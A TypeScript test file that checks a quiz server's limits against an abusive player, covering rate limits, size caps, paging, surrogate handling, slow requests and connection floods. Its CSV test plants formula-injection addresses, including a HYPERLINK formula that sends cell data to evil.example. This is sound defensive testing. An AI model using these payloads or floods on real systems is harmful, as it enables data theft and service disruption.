// How much one hostile player can make the server keep, mail, parse or hold open, tried over real
// HTTP (and raw sockets) as that player would: oversized and endless round telemetry, a new push
// device on every request, the whole quiz history at once, contact requests sent all at once, lone
// surrogates, spreadsheet formulas in their own text, a body sent a byte at a time, and connection
// after connection. The server's clock is the test's, so an hour passes without waiting.
import { connect, type Socket } from 'node:net';
import { parse as parseCsv } from 'csv-parse/sync';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { HISTORY_TAKE_CAP } from '../../../Cloud_Codes/get-quiz-history.ts';
import { PUSH_DEVICES_TYPE } from '../../../server/push/registrations.ts';
import { loadSettings } from '../../../server/settings.ts';
import { readGameSettings } from '../../../game/settings.ts';
import { runCli } from '../../../tools/cli.ts';
import { createPlayer } from '../../../tools/players.ts';
import { engines, type Engine } from '../../helpers/engines.ts';
import { startSmtpReceiver, type SmtpReceiver } from '../../helpers/smtp.ts';
import { postgresUrl, startTestServer, type TestServer } from '../../helpers/server.ts';

const KiB = 1024;
const HOUR = 3_600_000;
const QUIZ_DETAILS_LIMIT = 10;
const TELEMETRY_LIMIT = 10;
const CONTACT_MAIL_LIMIT = 5;

interface Player {
  id: string;
  token: string;
}

/** A raw connection to the server and everything it has answered so far. */
interface RawConnection {
  socket: Socket;
  received: () => string;
  closed: Promise<void>;
}

async function openRaw(url: string): Promise<RawConnection> {
  const { hostname, port } = new URL(url);
  const socket = connect(Number(port), hostname);
  let text = '';
  socket.setEncoding('utf8');
  socket.on('data', (chunk: string) => (text += chunk));
  socket.on('error', () => {});
  const closed = new Promise<void>((resolve) => socket.once('close', () => resolve()));
  await new Promise<void>((resolve, reject) => {
    socket.once('connect', resolve);
    socket.once('error', reject);
  });
  return { socket, received: () => text, closed };
}

const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

function serverFor(engine: Engine, env: Record<string, string>, now?: () => Date): Promise<TestServer> {
  return startTestServer({ engine, env: { AUTH_RATE_LIMIT: '10000', ...env }, now });
}

for (const engine of engines()) {
  describe(`ceilings on what a player writes (${engine})`, () => {
    let server: TestServer;
    let smtp: SmtpReceiver;
    let clock = Date.parse('2026-03-10T12:00:00.000Z');
    let serial = 0;

    beforeAll(async () => {
      smtp = await startSmtpReceiver();
      server = await serverFor(
        engine,
        {
          SMTP_URL: smtp.url,
          MAKERS_EMAIL: 'makers@example.com',
          QUIZ_DETAILS_LIMIT: String(QUIZ_DETAILS_LIMIT),
          TELEMETRY_LIMIT: String(TELEMETRY_LIMIT),
          CONTACT_MAIL_LIMIT: String(CONTACT_MAIL_LIMIT),
          // The bursts below open a connection per request; the connection cap has its own server.
          CONNECTIONS_PER_ADDRESS: '1000',
        },
        () => new Date(clock),
      );
    });
    afterAll(async () => {
      await server?.close();
      await smtp?.close();
    });

    async function player(): Promise<Player> {
      serial++;
      const name = `CEILING ${engine.slice(0, 2).toUpperCase()} ${serial}`;
      const id = await createPlayer(server.store, server.settings, { name, email: `ceiling${serial}@example.com`, password: 'Pass#word1' }, new Date(clock));
      const login = await server.request('POST', 'oauth/token', { body: { grant_type: 'password', username: name, password: 'Pass#word1' } });
      expect(login.status).toBe(200);
      return { id, token: login.body.result.access_token };
    }

    const quizDetails = async (userId: string) => (await server.store.hasType('User_quiz_details') ? server.store.count('User_quiz_details', { user_id: userId }) : 0);
    const telemetry = (p: Player, correctQuesIds = '11, 12, 13') =>
      server.request('POST', 'Functions/pro_updateQuizTelemetry', {
        token: p.token,
        customParameters: { filterParam: { quizStartTime: '2026-03-10T11:59:00.000Z', correctQuesIds, incorrectQuesIds: '14', quizEndTime: '2026-03-10T12:00:00.000Z' } },
      });
    const createDetails = (p: Player, extra: Record<string, unknown> = {}) =>
      server.request('POST', 'User_quiz_details', { token: p.token, body: { user_id: p.id, quizStartTime: '', correctQuesIds: '1', incorrectQuesIds: '', quizEndTime: '', ...extra } });

    // The two ways a player writes round telemetry: the record route and the telemetry function.
    const writers = [
      ['User_quiz_details creates', (p: Player, bytes: number) => createDetails(p, { notes: 'x'.repeat(bytes) })],
      ['pro_updateQuizTelemetry', (p: Player, bytes: number) => telemetry(p, bytes === 0 ? '11, 12' : Array.from({ length: Math.ceil(bytes / 6) }, (_, i) => 1000 + i).join(', '))],
    ] as const;

    describe('round telemetry', () => {
      it.each(writers)('%s with a 15 KB field are refused by size, 200 of 200, and nothing is stored', async (_name, write) => {
        const p = await player();
        const answers = await Promise.all(Array.from({ length: 200 }, () => write(p, 15 * KiB)));
        expect(answers.map((a) => a.status)).toEqual(Array(200).fill(413));
        expect(answers[0].body.errorCode).toBe(106);
        expect(answers[0].body.message).toMatch(/may hold at most 4096/);
        expect(await quizDetails(p.id)).toBe(0);
        // The size refusals used none of the hour's allowance.
        expect((await write(p, 0)).status).toBeLessThan(300);
      });

      it.each(writers)('%s sent all at once stop at the hourly limit, and only that many are stored', async (_name, write) => {
        const p = await player();
        const other = await player();
        const start = clock;
        const answers = await Promise.all(Array.from({ length: 25 }, () => write(p, 0)));
        const statuses = answers.map((a) => a.status);
        expect(statuses.filter((s) => s < 300)).toHaveLength(10);
        expect(statuses.filter((s) => s === 429)).toHaveLength(15);
        const refused = answers.find((a) => a.status === 429)!;
        expect(refused.body.errorCode).toBe(430);
        expect(refused.body.message).toMatch(/at most 10 .* an hour/);
        expect(await quizDetails(p.id)).toBe(10);
        // Another player is not held back by this one; the first player is, until the hour has passed.
        expect((await write(other, 0)).status).toBeLessThan(300);
        clock = start + 59 * 60_000;
        expect((await write(p, 0)).status).toBe(429);
        clock = start + HOUR + 2 * 60_000;
        expect((await write(p, 0)).status).toBeLessThan(300);
        expect(await quizDetails(p.id)).toBe(11);
      });
    });

    it('keeps at most PUSH_DEVICE_LIMIT devices of a player registering a new one 300 times, the latest five', async () => {
      const p = await player();
      const neighbour = await player();
      const register = (who: Player, hardwareId: string) =>
        server.request('POST', 'Push/Devices', { token: who.token, body: { HardwareId: hardwareId, PlatformType: 'Android', PushToken: `token-${hardwareId}` } });
      for (const id of ['n-1', 'n-2']) expect((await register(neighbour, `${neighbour.id}-${id}`)).status).toBe(201);
      for (let i = 0; i < 300; i++) expect((await register(p, `${p.id}-${i}`)).status).toBe(201);
      const kept = await server.store.read(PUSH_DEVICES_TYPE, { filter: { UserId: p.id }, sort: { HardwareId: 1 } });
      expect(kept.map((d) => d.HardwareId)).toEqual([295, 296, 297, 298, 299].map((i) => `${p.id}-${i}`));
      // Registering a kept device again makes it the newest: the next new one replaces another.
      expect((await register(p, `${p.id}-295`)).status).toBe(200);
      expect((await register(p, `${p.id}-300`)).status).toBe(201);
      const after = await server.store.read(PUSH_DEVICES_TYPE, { filter: { UserId: p.id }, sort: { HardwareId: 1 } });
      expect(after.map((d) => d.HardwareId)).toEqual([295, 297, 298, 299, 300].map((i) => `${p.id}-${i}`));
      expect(await server.store.count(PUSH_DEVICES_TYPE, { UserId: neighbour.id })).toBe(2);
    });

    it('answers getQuizHistory a page at a time: at most 100, pages without gaps or repeats, only the caller\'s', async () => {
      const p = await player();
      const other = await player();
      const rounds = (userId: string, n: number) => Array.from({ length: n }, (_, i) => ({ user_id: userId, quizStartTime: '', correctQuesIds: String(i), incorrectQuesIds: '', quizEndTime: '' }));
      await server.store.createMany('User_quiz_details', rounds(p.id, 130), p.id);
      await server.store.createMany('User_quiz_details', rounds(other.id, 3), other.id);
      const history = (params: Record<string, unknown>) =>
        server.request('GET', 'Functions/getQuizHistory', { token: p.token, customParameters: { filter: { userId: p.id }, ...params } });

      const unpaged = await history({});
      expect(unpaged.status).toBe(200);
      expect(unpaged.body).toHaveLength(HISTORY_TAKE_CAP);
      const pages = [];
      for (const skip of [0, 50, 100]) pages.push((await history({ take: 50, skip })).body as Array<{ Id: string; user_id: string }>);
      expect(pages.map((page) => page.length)).toEqual([50, 50, 30]);
      const ids = pages.flat().map((r) => r.Id);
      expect(new Set(ids).size).toBe(130);
      expect(pages.flat().every((r) => r.user_id === p.id)).toBe(true);
      expect(pages[0].map((r) => r.Id)).toEqual((unpaged.body as Array<{ Id: string }>).slice(0, 50).map((r) => r.Id));

      for (const params of [{ take: HISTORY_TAKE_CAP + 1 }, { take: 0 }, { take: 'all' }, { skip: -1 }]) {
        const refused = await history(params);
        expect(refused.status, JSON.stringify(params)).toBe(400);
        expect(refused.body.message).toMatch(/take must be a whole number from 1 to 100|skip must be/);
      }
    });

    it('mails exactly CONTACT_MAIL_LIMIT of 12 contact requests sent at once, the first ever kept', async () => {
      const p = await player();
      // No contact request was ever kept: the limit holds without the type to count in.
      expect(await server.store.hasType('contact_requests')).toBe(false);
      const answers = await Promise.all(
        Array.from({ length: 12 }, (_, n) =>
          server.request('POST', 'Functions/pro_newRequestNotificationService', {
            token: p.token,
            customParameters: { filterParam: { emailId: 'asha@mail.example.com', comment: `burst ${n} of ${p.id}` } },
          }),
        ),
      );
      const statuses = answers.map((a) => a.status);
      expect(statuses.filter((s) => s === 200)).toHaveLength(CONTACT_MAIL_LIMIT);
      expect(statuses.filter((s) => s === 429)).toHaveLength(12 - CONTACT_MAIL_LIMIT);
      expect(answers.find((a) => a.status === 429)!.body.message).toMatch(/at most 5 contact requests an hour\. Please try again in \d+ minutes\./);
      await expect.poll(() => smtp.messages.filter((m) => m.text.includes(`of ${p.id}`)).length).toBe(CONTACT_MAIL_LIMIT);
      // A little longer: no mail beyond the limit trails in.
      await sleep(300);
      expect(smtp.messages.filter((m) => m.text.includes(`of ${p.id}`))).toHaveLength(CONTACT_MAIL_LIMIT);
      expect(await server.store.count('contact_requests', { user_id: p.id })).toBe(CONTACT_MAIL_LIMIT);
    });

    describe('lone surrogates', () => {
      // Escapes in JSON text, as a script writes them: "\ud800" alone, "\udc00" alone, a pair reversed.
      const lone = ['\\ud800', 'a\\udc00', '\\udc00\\ud800'];
      const cases = lone.flatMap((s) => [
        ['a record body', s, 101],
        ['a field name', s, 101],
        ['a filter parameter', s, 103],
        ['the X-Everlive-Filter header', s, 103],
        ['custom parameters', s, 102],
      ] as const);

      it.each(cases)('in %s (%s) answer 400 with the reason, and nothing is stored', async (where, escape, errorCode) => {
        const p = await player();
        const before = await quizDetails(p.id);
        const filterText = `{"DisplayName":"${escape}"}`;
        const res =
          where === 'a record body'
            ? await server.request('POST', 'User_quiz_details', { token: p.token, body: `{"user_id":"${p.id}","notes":"${escape}"}` })
            : where === 'a field name'
              ? await server.request('POST', 'User_quiz_details', { token: p.token, body: `{"user_id":"${p.id}","${escape}":"x"}` })
              : where === 'a filter parameter'
                ? await server.request('GET', 'Users', { token: p.token, query: { filter: filterText } })
                : where === 'the X-Everlive-Filter header'
                  ? await server.request('GET', 'Users/_count', { token: p.token, headers: { 'X-Everlive-Filter': filterText } })
                  : await server.request('POST', 'Functions/pro_updateQuizTelemetry', {
                      token: p.token,
                      headers: { 'X-Everlive-Custom-Parameters': `{"filterParam":{"quizStartTime":"","correctQuesIds":"","incorrectQuesIds":"","quizEndTime":"","note":"${escape}"}}` },
                    });
        expect(res.status).toBe(400);
        expect(res.body.errorCode).toBe(errorCode);
        expect(res.body.message).toMatch(/lone UTF-16 surrogate/);
        expect(await quizDetails(p.id)).toBe(before);
      });

      it('in the address, percent-escaped, answer 400 from the error catalogue', async () => {
        const p = await player();
        for (const path of [`User_quiz_details/%ED%A0%80`, `User_quiz_details%ED%B0%80`]) {
          const res = await server.request('GET', path, { token: p.token });
          expect(res.status, path).toBe(400);
          expect(res.body).toEqual({ errorCode: 100, message: 'The address holds a percent escape that is not UTF-8 text.' });
        }
      });

      it('leave a character written as a surrogate pair as it is', async () => {
        const p = await player();
        const res = await server.request('POST', 'User_quiz_details', { token: p.token, body: `{"user_id":"${p.id}","notes":"\\ud83c\\udfc6 won"}` });
        expect(res.status).toBe(201);
        expect((await server.store.getById('User_quiz_details', res.body.result.Id))!.notes).toBe('🏆 won');
      });
    });

    it('neutralises formula cells players wrote into the prizes-to-ship CSV', async () => {
      // Postal addresses a player sets for themselves, each starting the way a spreadsheet reads as a formula.
      const starts = ['=HYPERLINK("https://evil.example/?"&A1,"ship")', '+1+cmd', '-2+3', '@SUM(A1:A9)', '\tx', '\rx'];
      const winners: string[] = [];
      for (const [i, start] of starts.entries()) {
        const p = await player();
        const address = `${start} 1 Main Road |  | MH | India | 411001`;
        expect((await server.request('PUT', `Users/${p.id}`, { token: p.token, body: { address } })).status).toBe(200);
        const prize = { user_id: p.id, date: new Date(clock + i).toISOString(), country: 'India', user_name: 'x', prize_serial_no: i, winner_category: 'BONUS_GAME_WINNER' };
        expect((await server.request('POST', 'prize_details', { master: true, body: prize })).status).toBe(201);
        winners.push(p.id);
      }
      const out: string[] = [];
      const env = { NODE_ENV: 'test', DATA_DIR: server.dataDir, SERVER_TIME_ZONE: 'UTC', ...(engine === 'postgres' ? { DATABASE_URL: postgresUrl! } : {}) };
      expect(await runCli(['prizes-to-ship', '--csv'], env, { out: (t) => out.push(t), err: (t) => out.push(t) }, server.storeOptions)).toBe(0);
      const rows = parseCsv(out.join('\n'), { relax_column_count: true }) as string[][];
      const column = rows[0].indexOf('Postal address');
      const addresses = rows.slice(1).map((r) => r[column]);
      expect(addresses).toHaveLength(starts.length);
      for (const cell of addresses) {
        // Escaped with an apostrophe, or (tab and carriage return) trimmed off the address line.
        expect(cell, cell).not.toMatch(/^[=+\-@\t\r]/);
        expect(cell).toMatch(/1 Main Road, MH 411001, India$/);
      }
    });
  });

  describe(`slow requests and many connections (${engine})`, () => {
    let slow: TestServer;
    let crowded: TestServer;

    beforeAll(async () => {
      slow = await serverFor(engine, { REQUEST_TIMEOUT_MS: '1000' });
      crowded = await serverFor(engine, { CONNECTIONS_PER_ADDRESS: '3' });
    });
    afterAll(async () => {
      await slow?.close();
      await crowded?.close();
    });

    it('cuts a body that trickles in a byte at a time after REQUEST_TIMEOUT_MS, and stores nothing', async () => {
      const path = `/api/v1/${slow.projectKey}/feedback`;
      const body = JSON.stringify({ user_id: 'x', survey_id: 's', answer: 'a', comments: 'y'.repeat(60) });
      const raw = await openRaw(slow.url);
      raw.socket.write(`POST ${path} HTTP/1.1\r\nHost: 127.0.0.1\r\nAuthorization: Masterkey ${slow.masterKey}\r\nContent-Type: application/json\r\nContent-Length: ${body.length}\r\n\r\n`);
      let sent = 0;
      let closed = false;
      void raw.closed.then(() => (closed = true));
      // A byte every 250 ms would take 25 s for the whole body; the server must not wait for it.
      while (!closed && sent < 24) {
        raw.socket.write(body[sent++]);
        await sleep(250);
      }
      expect(closed).toBe(true);
      expect(raw.received()).toMatch(/^HTTP\/1\.1 408 /);
      expect(raw.received()).toContain('"errorCode":108');
      expect(sent).toBeLessThan(body.length);
      expect(await slow.store.hasType('feedback') ? await slow.store.count('feedback') : 0).toBe(0);
    }, 20_000);

    it('answers a connection over CONNECTIONS_PER_ADDRESS with 429 and closes it, and takes a new one when one closes', async () => {
      const get = `GET /healthz HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n`;
      const held: RawConnection[] = [];
      for (let i = 0; i < 3; i++) {
        const raw = await openRaw(crowded.url);
        raw.socket.write(get);
        await expect.poll(() => raw.received()).toMatch(/^HTTP\/1\.1 200 /);
        held.push(raw);
      }
      for (let i = 0; i < 2; i++) {
        const refused = await openRaw(crowded.url);
        await Promise.race([refused.closed, sleep(2000)]);
        expect(refused.received()).toMatch(/^HTTP\/1\.1 429 /);
        expect(refused.received()).toContain('"errorCode":431');
        expect(refused.received()).toMatch(/at most 3 connections/);
      }
      // The held connections still serve.
      held[0].socket.write(get);
      await expect.poll(() => held[0].received().match(/HTTP\/1\.1 200 /g)?.length).toBe(2);
      held[2].socket.destroy();
      await held[2].closed;
      await expect
        .poll(async () => {
          const raw = await openRaw(crowded.url);
          raw.socket.write(get);
          await Promise.race([raw.closed, sleep(200)]);
          const answered = raw.received();
          raw.socket.destroy();
          return answered.slice(0, 12);
        })
        .toBe('HTTP/1.1 200');
      for (const raw of held) raw.socket.destroy();
    });
  });
}

// Behind a balancer every connection comes from the balancer: a cap of its own by default would
// cap the whole site at a hundred players per process.
describe('the connection cap behind a balancer', () => {
  it.each([
    [{}, 100],
    [{ TRUST_PROXY: '1' }, 0],
    [{ TRUST_PROXY: '1', CONNECTIONS_PER_ADDRESS: '5000' }, 5000],
  ])('%j caps connections per address at %i (0: none)', (env, cap) => {
    const dir = mkdtempSync(join(tmpdir(), 'quorvane-cap-'));
    try {
      expect(loadSettings({ NODE_ENV: 'test', DATA_DIR: dir, ...env }, readGameSettings).connectionsPerAddress).toBe(cap);
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });
});
